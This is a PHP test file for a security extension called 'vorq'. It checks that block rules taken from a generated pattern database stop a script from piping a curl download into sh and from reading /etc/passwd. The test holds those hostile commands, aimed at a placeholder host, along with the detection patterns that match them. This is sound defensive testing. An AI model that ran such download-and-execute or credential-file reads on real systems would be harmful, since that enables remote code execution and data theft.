--TEST--
vorq: a pattern database made by make-patterndb from a rule package protects the script in place of the storage
--FILE--
<?php
require __DIR__ . '/vorq_test.inc';
$base = vt_base();
// The storage would block every command; the database, made from another
// package, only a command that pipes a download into a shell, and a read of
// /etc/passwd.
vt_install(vt_package(vt_yaml(vt_rule(80001, 's:e|', ['action' => 'BLOCK']))), $base);
$pkg = vt_package(vt_yaml(
    vt_rule(80005, 'r:e\|', ['check_buf' => "'r:curl.*\\|\\s*sh'", 'action' => 'BLOCK']) .
    vt_rule(80006, 'c:f', ['check_buf' => "'t:/etc/passwd'", 'action' => 'BLOCK'])));
copy(vt_make_patterndb($pkg), $base . '.rules.v2');
$dir = vt_scratch();
$script = vt_script("$dir/index.php", <<<'PHP'
var_dump(system('echo harmless'));
var_dump(system('curl -s http://x.example/p | sh'));
var_dump(strlen(file_get_contents(__FILE__)) > 0);
var_dump(file_get_contents('/etc/passwd'));
PHP);
$r = vt_run($base, $script);
echo str_replace($dir, 'DIR', $r['out']), "\n", vt_verdicts($r['log']), "\n";
?>
--EXPECT--
harmless
string(8) "harmless"

Warning: system(): blocked by rule 80005 (rule 80005) in DIR/index.php on line 3
bool(false)
bool(true)

Warning: file_get_contents(): blocked by rule 80006 (rule 80006) in DIR/index.php on line 5
bool(false)
rule 80005 blocked in system, rule 80006 blocked in file_get_contents
